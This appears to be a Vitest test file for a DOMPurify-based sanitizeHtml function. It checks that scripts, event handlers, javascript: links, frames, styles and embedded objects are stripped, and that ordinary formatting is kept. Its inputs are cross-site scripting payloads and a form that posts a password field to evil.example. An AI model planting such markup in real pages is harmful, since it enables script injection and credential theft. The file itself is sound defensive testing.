// @vitest-environment jsdom
// Under happy-dom DOMPurify keeps scripts and drops paragraphs; jsdom behaves as the browser does.
import { describe, expect, it } from 'vitest'
import { sanitizeHtml } from './sanitizeHtml'

const parse = (html: string): HTMLElement => {
  const holder = document.createElement('div')
  holder.innerHTML = html
  return holder
}

describe('sanitizeHtml', () => {
  it.each([
    ['a script with its code', '<p>前</p><script>window.__pwned = 1</script><p>后</p>', '<p>前</p><p>后</p>'],
    [
      'an event attribute on a picture',
      '<img src="https://pics.example/a.png" onerror="window.__pwned = 1">',
      '<img src="https://pics.example/a.png">',
    ],
    [
      'a javascript: link, keeping its words',
      '<p><a href="javascript:alert(1)">点这里</a></p>',
      '<p>点这里</p>',
    ],
    ['a frame', '<p>文</p><iframe src="https://evil.example/frame"></iframe>', '<p>文</p>'],
    ['a style attribute', '<p style="background:url(https://evil.example/bg.png)">文</p>', '<p>文</p>'],
    ['a style sheet', '<style>p { color: red }</style><p>文</p>', '<p>文</p>'],
    ['svg with onload', '<p>文</p><svg onload="window.__pwned = 1"><circle r="5"/></svg>', '<p>文</p>'],
    ['math', '<p>文</p><math><mi>x</mi></math>', '<p>文</p>'],
    [
      'a form with its fields',
      '<form action="https://evil.example/steal"><input name="pw"><button>提交</button></form><p>文</p>',
      '<p>文</p>',
    ],
    [
      'embedded objects',
      '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/y"><p>文</p>',
      '<p>文</p>',
    ],
    [
      'a picture without a web address',
      '<img src="javascript:alert(1)"><img src="data:image/png;base64,AAAA">',
      '',
    ],
  ])('drops %s', (_name, dirty, clean) => {
    expect(sanitizeHtml(dirty)).toBe(clean)
  })

  it.each([
    ['paragraphs and line breaks', '<p>一<br>二</p>'],
    ['headings', '<h1>一</h1><h2>二</h2><h3>三</h3><h4>四</h4><h5>五</h5><h6>六</h6>'],
    ['emphasis', '<p><strong>粗</strong><em>斜</em><b>b</b><i>i</i><u>下划线</u></p>'],
    ['lists', '<ul><li>甲</li></ul><ol><li>乙</li></ol>'],
    ['a quote', '<blockquote>引用</blockquote>'],
    [
      'a table',
      '<table><caption>表</caption><thead><tr><th>列</th></tr></thead><tbody><tr><td colspan="2">格</td></tr></tbody></table>',
    ],
    ['a web picture', '<img src="http://pics.example/a.png" alt="图" width="300">'],
  ])('keeps %s', (_name, html) => {
    expect(sanitizeHtml(html)).toBe(html)
  })

  it('leaves no executable construct in the hostile body the stand-in serves', () => {
    const body = parse(
      sanitizeHtml(
        '<p>正文</p><script src="https://evil.example/x.js"></script>' +
          '<img src="https://pics.example/a.png" onerror="window.__pwned=1">' +
          '<a href="javascript:window.__pwned=1">链接</a><iframe src="https://evil.example/"></iframe>' +
          '<p style="color:red">彩色</p><svg onload="window.__pwned=1"></svg>',
      ),
    )
    expect(body.querySelectorAll('script, iframe, svg, a, [style]')).toHaveLength(0)
    const attributes = [...body.querySelectorAll('*')].flatMap((el) => el.getAttributeNames())
    expect(attributes.filter((name) => name.startsWith('on'))).toEqual([])
    expect(body.textContent).toBe('正文链接彩色')
    expect(body.querySelector('img')?.getAttribute('src')).toBe('https://pics.example/a.png')
  })
})
